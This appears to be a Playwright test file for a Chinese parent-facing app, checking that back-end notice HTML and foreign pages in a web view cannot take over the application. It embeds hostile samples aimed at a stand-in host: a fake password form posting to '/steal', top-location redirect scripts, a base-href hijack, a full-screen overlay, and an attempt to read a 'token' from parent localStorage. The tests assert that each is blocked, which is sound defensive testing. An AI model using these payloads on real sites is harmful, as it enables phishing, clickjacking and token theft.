// Content the application does not control: HTML fragments from the back end and foreign pages in
// the web view. Neither may change, cover or replace the application around it.
import { expect, test } from './fixtures'
import { expectNoA11yViolations, routes, serveNotice } from './support'
import { openOn, signInParent } from './signedIn'

const EVIL = 'https://evil.example.test'

test('a notice built to take over the page stays inside its box: the page keeps its bar, its rows and its back action', async ({ page, request, baseURL, expectConsoleError }, testInfo) => {
  // The page's own policy refuses the fragment's base address while the sanitiser parses it.
  expectConsoleError(/Setting the document's base URI to 'https:\/\/evil\.example\.test\/' violates/)
  await signInParent(page, request, testInfo)
  const asked: string[] = []
  await page.route(`${EVIL}/**`, (route) => {
    asked.push(route.request().url())
    return route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>evil</title>' })
  })
  await serveNotice(
    page,
    '重要通知',
    '<p>课程<strong>调整</strong>说明</p>'
      + '<style>.van-cell,.system-bar{display:none!important}</style>'
      + `<link rel="stylesheet" href="${EVIL}/page.css">`
      + '<div style="position:fixed;inset:0;z-index:99999;background:#000" class="van-overlay">盖住</div>'
      + `<form action="${EVIL}/steal"><input type="password" aria-label="密码"><button>登录</button></form>`
      + `<iframe srcdoc="&lt;script&gt;top.location='${EVIL}/framed'&lt;/script&gt;"></iframe>`
      + `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`
      + `<base href="${EVIL}/">`
      + `<script>top.location='${EVIL}/script'</script>`
      + '<audio autoplay loop></audio><p id="app">冒充</p>',
  )
  const anno = await openOn(page, '/pages/anno/anno')
  const stack = await routes(page)
  const address = page.url()
  const styles = await page.locator('style').count()
  const bar = anno.locator('.system-bar')
  const row = anno.locator('[data-test="notice-row"]')
  await row.click()

  const content = anno.locator('[data-test="notice-content"]')
  await expect(content.locator('strong')).toHaveText('调整')
  await expect(content.locator('style, link, form, input, button, iframe, meta, base, script, [style], [class], [autoplay], #app')).toHaveCount(0)
  await expect(page.locator('input[type="password"]')).toHaveCount(0)
  expect(await page.locator('style').count()).toBe(styles)
  expect(await page.evaluate(() => document.baseURI)).toBe(`${baseURL}/`)
  // Even a fixed block that got past the sanitiser would be placed and clipped by the box.
  const stray = await content.evaluate((el) => {
    const block = document.createElement('div')
    block.style.cssText = 'position:fixed;inset:0;z-index:99999'
    el.append(block)
    const { top, bottom, height } = block.getBoundingClientRect()
    const { top: boxTop, bottom: boxBottom } = el.getBoundingClientRect()
    const covers = document.elementFromPoint(195, 30) === block
    block.remove()
    return { inside: top >= boxTop && bottom <= boxBottom + 0.5 && height > 0, covers }
  })
  expect(stray).toEqual({ inside: true, covers: false })
  await expect(row).toBeVisible()
  await expectNoA11yViolations(page)

  // A tap above the sheet closes it, and the bar is on top again with a working back action.
  await page.mouse.click(195, 120)
  await expect(anno.locator('[data-test="notice-sheet"]')).toBeHidden()
  await expect(bar).toBeVisible()
  const hit = await page.evaluate(() => document.elementFromPoint(195, 30)?.closest('.system-bar') !== null)
  expect(hit).toBe(true)
  await bar.getByRole('button', { name: '返回' }).click()
  await expect.poll(() => routes(page)).toEqual(stack.slice(0, -1))
  expect(page.url()).toBe(address)
  expect(asked).toEqual([])
})

// The foreign page tries to take the application over when it loads and again on a tap, and notes
// what each try came to.
const FOREIGN = 'https://foreign.example.test'
const FOREIGN_PAGE = `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>Foreign page</title></head><body>
<h1>Foreign page</h1><button id="take">Take over</button><p id="tries"></p>
<script>
function attempt(name, f) { var r; try { r = f() ? 'ran' : 'refused' } catch (e) { r = 'refused' } document.getElementById('tries').textContent += name + ':' + r + ' ' }
attempt('load', function () { top.location.href = '${FOREIGN}/took-over'; return true })
document.getElementById('take').addEventListener('click', function () {
  attempt('top', function () { top.location = '${FOREIGN}/took-over'; return true })
  attempt('popup', function () { return window.open('${FOREIGN}/popup') })
  attempt('storage', function () { return parent.localStorage.getItem('token') !== undefined })
  attempt('document', function () { return parent.document.title !== undefined })
  document.getElementById('tries').setAttribute('data-done', '')
})
</script></body></html>`

for (const { name, url, route, back } of [
  { name: 'the web view page', url: `/pages/webview/index?url=${encodeURIComponent(`${FOREIGN}/page`)}`, route: 'pages/webview/index', back: 'system' },
  { name: 'the document viewer', url: `/pages/pdfviewer/index?url=${encodeURIComponent(`${FOREIGN}/doc.pdf`)}&title=查看教材`, route: 'pages/pdfviewer/index', back: 'bar' },
] as const) {
  test(`a foreign page in ${name} cannot navigate, replace or script the application`, async ({ page, context, request, expectConsoleError }, testInfo) => {
    // The browser reports each attempt the sandbox refuses.
    expectConsoleError(/^Unsafe attempt to initiate navigation for frame with origin .* is sandboxed/)
    expectConsoleError(/^Blocked opening 'https:\/\/foreign\.example\.test\/popup' in a new window/)
    await signInParent(page, request, testInfo)
    // On the context, so that a window the page opened would be seen too.
    const asked: string[] = []
    await context.route(`${FOREIGN}/**`, (r) => {
      asked.push(new URL(r.request().url()).pathname)
      return r.fulfill({ contentType: 'text/html; charset=utf-8', body: FOREIGN_PAGE })
    })
    const below = await routes(page)
    const address = page.url()

    const view = await openOn(page, url)
    const framed = view.frameLocator('iframe')
    const tries = framed.locator('#tries')
    await expect(tries).toContainText('load:')
    await framed.getByRole('button', { name: 'Take over' }).click()
    await expect(tries).toHaveAttribute('data-done', '')
    await expect(tries).toContainText('popup:refused storage:refused document:refused')
    await expectNoA11yViolations(page)

    expect(page.url()).toBe(address)
    expect(await routes(page)).toEqual([...below, route])
    if (back === 'bar') {
      await expect(view.locator('.system-bar__title')).toHaveText('查看教材')
      await view.getByRole('button', { name: '返回' }).click()
    } else {
      await page.goBack()
    }
    await expect.poll(() => routes(page)).toEqual(below)
    expect(page.url()).toBe(address)
    expect(asked.filter((p) => p !== '/page' && p !== '/doc.pdf')).toEqual([])
  })
}
